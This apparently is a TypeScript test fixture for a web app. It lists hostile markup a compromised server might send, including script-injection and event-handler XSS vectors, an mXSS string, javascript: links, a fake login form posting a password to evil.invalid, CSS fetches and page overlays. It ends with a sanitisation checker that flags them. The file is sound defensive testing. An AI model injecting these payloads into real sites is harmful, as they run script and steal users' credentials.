// Texts a hostile or compromised server sends, for the tests of every place server text is shown.
// A text that runs sets `window.pwned`; one that fetches asks evil.invalid; one that covers the page is
// fixed, absolute, transformed or borrows the app's own styles.

export type HostileKind = 'script' | 'handler' | 'link' | 'form' | 'style' | 'overlay' | 'image' | 'colour';

/**
 * The kind does more than label a text: the tests take one text per kind where all of them would
 * be too long for a bar or a heading, and look for the first "overlay" to pick a moment for the
 * accessibility check.
 */
export interface HostileText {
  kind: HostileKind;
  text: string;
}

/** The origin no text may reach. */
export const EVIL_ORIGINS = ['https://evil.invalid', 'http://evil.invalid'];

/**
 * The order matters to the tests. Several use the first text as the name of the record they open
 * or take the first few by index, and those that need one text per kind end up with the last of
 * each kind. The texts that set window.pwned give it a different word each, so a failing check
 * tells which of them ran.
 */
export const HOSTILE_TEXTS: readonly HostileText[] = [
  { kind: 'script', text: `<script>window.pwned='script'</script>` },
  { kind: 'script', text: `<svg><script>window.pwned='svg-script'</script></svg>` },
  { kind: 'script', text: `<iframe srcdoc="<script>parent.pwned='srcdoc'</script>"></iframe>` },
  { kind: 'script', text: `<object data="data:text/html,<script>parent.pwned='object'</script>"></object>` },
  { kind: 'script', text: `<embed src="data:text/html,<script>parent.pwned='embed'</script>">` },
  { kind: 'script', text: `<math><mtext><table><mglyph><style><img src=x onerror="window.pwned='mxss'">` },
  { kind: 'script', text: `<noscript><p title="</noscript><img src=x onerror=window.pwned='noscript'>">` },
  { kind: 'script', text: `"><img src=x onerror="window.pwned='attribute-break'">` },
  { kind: 'script', text: `</textarea></title><script>window.pwned='element-break'</script>` },
  { kind: 'handler', text: `<img src=x onerror="window.pwned='img-onerror'">` },
  { kind: 'handler', text: `<svg onload="window.pwned='svg-onload'"></svg>` },
  { kind: 'handler', text: `<details open ontoggle="window.pwned='ontoggle'">x</details>` },
  { kind: 'handler', text: `<p onmouseover="window.pwned='mouseover'" style="padding:40px">hover</p>` },
  { kind: 'link', text: `<a href="javascript:window.pwned='js-link'">tap</a>` },
  { kind: 'link', text: `<a href="JaVaScRiPt:window.pwned='js-link-case'">tap</a>` },
  { kind: 'link', text: `<a href="java&#x09;script:window.pwned='js-link-tab'">tap</a>` },
  { kind: 'link', text: `<a href="data:text/html,<script>alert(1)</script>">tap</a>` },
  { kind: 'link', text: `<iframe src="javascript:parent.pwned='iframe-js'"></iframe>` },
  { kind: 'form', text: `<form action="https://evil.invalid/steal" method="post"><input name="password" type="password"><button>Log in</button></form>` },
  { kind: 'form', text: `<form><button formaction="javascript:window.pwned='formaction'">Go</button></form>` },
  { kind: 'form', text: `<input autofocus onfocus="window.pwned='autofocus'">` },
  { kind: 'form', text: `<select><option>one</option></select><textarea>two</textarea>` },
  { kind: 'style', text: `<style>body{display:none}</style>` },
  { kind: 'style', text: `<style>@import url(https://evil.invalid/x.css);</style>` },
  { kind: 'style', text: `<link rel="stylesheet" href="https://evil.invalid/x.css">` },
  { kind: 'style', text: `<base href="https://evil.invalid/">` },
  { kind: 'style', text: `<meta http-equiv="refresh" content="0;url=https://evil.invalid/">` },
  { kind: 'style', text: `<p style="background-image:url(https://evil.invalid/bg.png)">bg</p>` },
  { kind: 'overlay', text: `<div style="position:fixed;inset:0;z-index:2147483647;background:#c00">cover</div>` },
  { kind: 'overlay', text: `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;background:#c00">cover</div>` },
  { kind: 'overlay', text: `<div style="transform:translateY(-50vh);margin-top:-100vh;background:#c00">cover</div>` },
  { kind: 'overlay', text: `<div class="ui-splash">cover</div>` },
  { kind: 'overlay', text: `<div data-role="footer">cover</div>` },
  { kind: 'overlay', text: `<dialog open>cover</dialog>` },
  { kind: 'overlay', text: `<div id="header">clobber</div>` },
  { kind: 'image', text: `<img src="https://evil.invalid/track.png">` },
  { kind: 'image', text: `<img src="http://evil.invalid/track.png">` },
  { kind: 'image', text: `<img srcset="https://evil.invalid/a.png 1x">` },
  { kind: 'image', text: `<table background="https://evil.invalid/t.png"><tr><td>cell</td></tr></table>` },
  { kind: 'image', text: `<video poster="https://evil.invalid/p.png"></video>` },
  { kind: 'image', text: `https://evil.invalid/logo.png` },
  { kind: 'colour', text: `rgb(10, 20, 30) url(http://evil.invalid/x.png)` },
  { kind: 'colour', text: `#123456; background-image: url(https://evil.invalid/x.png)` },
  { kind: 'colour', text: `red url(https://evil.invalid/x.png)` },
  { kind: 'colour', text: `hsl(10, 20%, 30%) url(https://evil.invalid/x.png)` },
  { kind: 'colour', text: `var(--x, url(https://evil.invalid/x.png))` },
  { kind: 'colour', text: `image-set(url(https://evil.invalid/x.png) 1x)` },
  { kind: 'colour', text: `expression(window.pwned='expression')` },
];

/**
 * What is wrong with markup shown from the server under `root`: elements that run, post, restyle or leave the page,
 * handlers, script links, styles that move or fetch, the app's own styling hooks, and images from other origins.
 * Self-contained, so a browser test can hand it to the page.
 */
export function serverMarkupProblems(root: Element, ownOrigins: readonly string[]): string[] {
  // Form controls, svg, math and template are on the list as well as the elements that run code,
  // so server markup is held to plain content.
  const banned = 'script,iframe,frame,object,embed,form,input,button,select,textarea,option,style,link,meta,base,dialog,svg,math,template,video';
  const problems: string[] = [];
  // The first 80 characters of the element are enough to recognise it in a failure message. One
  // element can be reported several times, once for each rule it breaks.
  const say = (el: Element, what: string) => problems.push(`${what}: ${el.outerHTML.slice(0, 80)}`);
  // Looks at what lies below the root and not at the root itself, which is the app's own container
  // and may have a class or an id.
  for (const el of root.querySelectorAll('*')) {
    if (el.matches(banned)) say(el, 'element');
    for (const { name, value } of [...el.attributes]) {
      if (name.startsWith('on')) say(el, 'handler');
      // A class, id or data attribute from the server could pick up the app's own styles and
      // lookups, as a second element with the id "header" would.
      if (['class', 'id', 'name', 'srcset', 'background', 'poster', 'popover', 'formaction', 'action'].includes(name) || name.startsWith('data-')) say(el, name);
      // Control characters and white space are removed before the scheme is compared, because
      // browsers drop tabs and line breaks inside an address: "java", a tab and "script:" count as
      // "javascript:". The i flag covers mixed case.
      if (['href', 'src', 'xlink:href'].includes(name) && /^(javascript|vbscript|data:text)/i.test(value.replace(/[\p{Cc}\s]/gu, ''))) say(el, 'script URL');
      if (name === 'style') {
        // Each declaration is tested from its start, so "padding:40px;margin-top:-100vh" is caught
        // by its second part, whereas "border-top:1px" passes because it begins with another word.
        const moves = value.split(';').some((d) => /^\s*(position|transform|translate|margin|inset|z-index|top|left|right|bottom)\b/i.test(d));
        if (moves || /url\(|image-set|expression|var\(/i.test(value)) say(el, 'style');
      }
    }
    if (el.localName === 'img' && el.hasAttribute('src')) {
      const src = el.getAttribute('src')!;
      let origin: string;
      try {
        // A relative address is resolved against the first own origin and so counts as the app's
        // own. One such as "//evil.invalid/pin.png" borrows just the scheme and keeps its foreign
        // host.
        origin = new URL(src, ownOrigins[0]).origin;
      } catch {
        // An address that cannot be parsed belongs to none of the own origins, so it is reported
        // rather than skipped.
        origin = '';
      }
      // Inline images are let through by their prefix, since the origin of a data address is
      // "null" and would not be found among the own ones.
      if (!src.startsWith('data:image/') && !ownOrigins.includes(origin)) say(el, 'outside image');
    }
  }
  return problems;
}
